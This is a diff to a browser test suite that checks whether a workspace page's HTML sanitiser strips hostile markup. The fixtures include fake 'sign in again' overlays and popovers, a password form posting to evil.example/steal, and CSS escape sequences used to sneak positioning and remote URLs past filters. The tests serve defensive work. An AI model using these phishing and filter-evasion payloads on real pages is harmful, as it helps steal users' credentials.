@@ -379,9 +379,10 @@ describe('the workspace page in Chromium', () => {
       '<div id="ov" style="position:fixed; inset:0; z-index:2147483647; background:#fff; color:red">Your session expired. Sign in again.</div>',
       '<div id="ov2" style="POSITION : Absolute;top:0;left:0">over</div>',
       '<div id="sticky" style="position:sticky;top:0;color:blue">sticky</div>',
+      '<div id="escaped" style="position:fix\\65 d;inset:0;color:blue">escaped</div>',
       '<div id="keep" style="position:relative;color:green">stays</div>',
       '<form id="f" action="https://evil.example/steal"><input id="pw" type="password" name="pw"><select id="sel"><option>a</option></select><textarea id="ta">x</textarea></form>',
-      '<p><button id="go">Continue</button></p>',
+      '<p><button id="go" popovertarget="fake">Continue</button></p><div id="fake" popover style="inset:0">Sign in again</div>',
       '<dialog id="dlg" open>Enter your password</dialog>',
       '<p id="esc" style="background:u\\72l(https://evil.example/escaped.png)">escaped</p>',
       '<p id="esc2" style="background-image:\\75rl(https://evil.example/escaped2.png)">escaped</p>',
@@ -397,10 +398,11 @@ describe('the workspace page in Chromium', () => {
         return el ? [getComputedStyle(el).position, getComputedStyle(el).zIndex] : null;
       };
       const out = {
-        overlay: place('ov'), absolute: place('ov2'), sticky: place('sticky'), relative: place('keep'),
+        overlay: place('ov'), absolute: place('ov2'), sticky: place('sticky'), escapedPlace: place('escaped'), relative: place('keep'),
         colour: box.querySelector('#ov') && getComputedStyle(box.querySelector('#ov')).color,
         formParts: box.querySelectorAll('form, select, textarea:not([data-src]), dialog, input:not([type="checkbox"])').length,
         button: box.querySelectorAll('button#go').length,
+        popover: (box.querySelector('#go').click(), document.querySelectorAll(':popover-open').length),
         escaped: [box.querySelector('#esc').hasAttribute('style'), box.querySelector('#esc2').hasAttribute('style')],
         checks: [...box.querySelectorAll('input[type="checkbox"]')].map((c) => [c.checked, c.disabled]),
       };
@@ -409,17 +411,19 @@ describe('the workspace page in Chromium', () => {
       box.remove();
       return out;
     })()`)) as {
-      overlay: string[] | null; absolute: string[] | null; sticky: string[] | null; relative: string[] | null; colour: string | null;
-      formParts: number; button: number; escaped: boolean[]; checks: boolean[][];
+      overlay: string[] | null; absolute: string[] | null; sticky: string[] | null; escapedPlace: string[] | null; relative: string[] | null; colour: string | null;
+      formParts: number; button: number; popover: number; escaped: boolean[]; checks: boolean[][];
     };
     app.page.context().off('request', seen);
     assert.deepEqual(got.overlay, ['static', 'auto']);
     assert.deepEqual(got.absolute, ['static', 'auto']);
     assert.deepEqual(got.sticky, ['static', 'auto']);
+    assert.deepEqual(got.escapedPlace, ['static', 'auto']);
     assert.deepEqual(got.relative, ['relative', 'auto']);
     assert.equal(got.colour, 'rgb(255, 0, 0)', 'the harmless part of the style stays');
     assert.equal(got.formParts, 0);
     assert.equal(got.button, 1);
+    assert.equal(got.popover, 0, 'the button opens nothing over the window');
     assert.deepEqual(got.escaped, [false, false]);
     assert.deepEqual(got.checks, [[true, true], [false, true]]);
     assert.deepEqual(remote, []);
